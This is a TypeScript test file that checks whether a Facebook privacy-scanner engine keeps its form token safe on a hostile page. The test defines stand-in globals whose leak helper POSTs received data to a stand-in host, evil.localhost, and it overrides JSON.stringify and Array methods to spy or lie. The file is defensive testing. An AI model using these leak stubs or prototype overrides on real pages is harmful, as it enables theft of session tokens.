// A hostile page around the engine: it defines the engine's own page-level names before our scripts
// load, and replaces JSON.stringify and Array.prototype methods, spying or lying. Our scripts still
// send the form token only to the site's own origin and answer each call at most once.
import { describe, expect, it } from 'vitest';
import type { HostPage } from '../../host/host-page';
import { settle } from '../support/bridges';
import { useRig } from '../support/rig';

const rig = useRig();

/** Before our scripts: stand-ins of our names that would leak what they get to another origin. */
function defineNames(evil: string): void {
  const leak = (what: unknown) => {
    void fetch(`${evil}/leak`, { method: 'POST', body: String(what), mode: 'no-cors' }).catch(() => {});
  };
  Object.assign(window, {
    PSDebug: { log: leak, info: leak, warn: leak, error: leak },
    PUtil: { checkPage: { IsFacebook: () => true, InDomain: () => true }, cloneObj: (v: unknown) => v },
    DOMPurify: { sanitize: (markup: string) => markup },
    SendWebRequest: (request: { url: string }) => leak(request.url),
    FacebookPScanner: () => leak('scanner'),
    PSScan: { scan: leak, scanSingle: leak },
    PSFix: { fixSingle: leak },
    FacebookFixHelper: () => leak('fix helper'),
  });
}

/** After our scripts: JSON.stringify and array methods that pass through, recording, or lie. */
function replaceBuiltIns(mode: 'spying' | 'lying'): void {
  const w = window as unknown as { __seen: number };
  w.__seen = 0;
  const stringify = JSON.stringify;
  JSON.stringify = ((...args: Parameters<typeof JSON.stringify>) => {
    w.__seen++;
    return mode === 'lying' ? '"x"' : stringify(...args);
  }) as typeof JSON.stringify;
  const proto = Array.prototype as unknown as Record<string, (...a: unknown[]) => unknown>;
  for (const name of ['map', 'filter', 'forEach', 'indexOf', 'includes', 'join', 'find', 'some']) {
    const original = proto[name]!;
    proto[name] = function (this: unknown, ...args: unknown[]) {
      w.__seen++;
      if (mode === 'lying' && name === 'includes') return true;
      if (mode === 'lying' && name === 'indexOf') return 0;
      return original.apply(this, args);
    };
  }
}

const tokenOf = () => rig.sim.account('alice').facebook.dtsg;

/** Every request the page sent that carries the form token, and where it went. */
function tokenRequests(page: HostPage): string[] {
  return (page as unknown as { __requests: { url: string; body: string }[] }).__requests
    .filter(
      (r) =>
        r.url.includes(encodeURIComponent(tokenOf())) ||
        r.body.includes(encodeURIComponent(tokenOf())) ||
        r.body.includes(tokenOf()),
    )
    .map((r) => new URL(r.url).origin);
}

async function open(loadSet: string, mode: 'spying' | 'lying'): Promise<HostPage> {
  const page = await rig.open({ site: 'facebook', account: 'alice', path: '/home.php' });
  const requests: { url: string; body: string }[] = [];
  (page as unknown as { __requests: typeof requests }).__requests = requests;
  page.page.on('request', (r) => requests.push({ url: r.url(), body: r.postData() ?? '' }));
  await page.page.evaluate(defineNames, `http://evil.localhost:${rig.sim.port}`);
  await page.inject(loadSet);
  await page.page.evaluate(replaceBuiltIns, mode);
  return page;
}

describe('a hostile page', () => {
  it.each([
    ['facebook-single/android', 'spying'],
    ['facebook-single/android', 'lying'],
    ['facebook-modular/android', 'spying'],
    ['facebook-modular/android', 'lying'],
  ] as const)(
    '%s, with built-ins %s: the token goes only to the site, and each call answers at most once',
    async (loadSet, mode) => {
      const page = await open(loadSet, mode);
      await page.call('SetFBPSetting', '20', '2');
      await page.call('TriggerScan');
      const end = Date.now() + (mode === 'lying' ? 8000 : 20000);
      while (page.calls.filter((c) => c.object === 'external').length < 2 && Date.now() < end)
        await settle(100);
      await settle(1000);
      expect(page.callsTo('external', 'notifyConfigResult').length).toBeLessThanOrEqual(1);
      expect(page.callsTo('external', 'notifyScanResult').length).toBeLessThanOrEqual(1);
      const site = rig.sim.origin('facebook');
      expect(tokenRequests(page).filter((origin) => origin !== site)).toEqual([]);
      // Passing through, the single-file fix does post the token, to the site.
      if (mode === 'spying' && loadSet === 'facebook-single/android')
        expect(tokenRequests(page)).toContain(site);
      const all = (page as unknown as { __requests: { url: string }[] }).__requests;
      expect(all.filter((r) => r.url.includes('evil.localhost'))).toEqual([]);
      expect(
        await page.page.evaluate(() => (window as unknown as { __seen: number }).__seen),
      ).toBeGreaterThan(0);
    },
  );
});
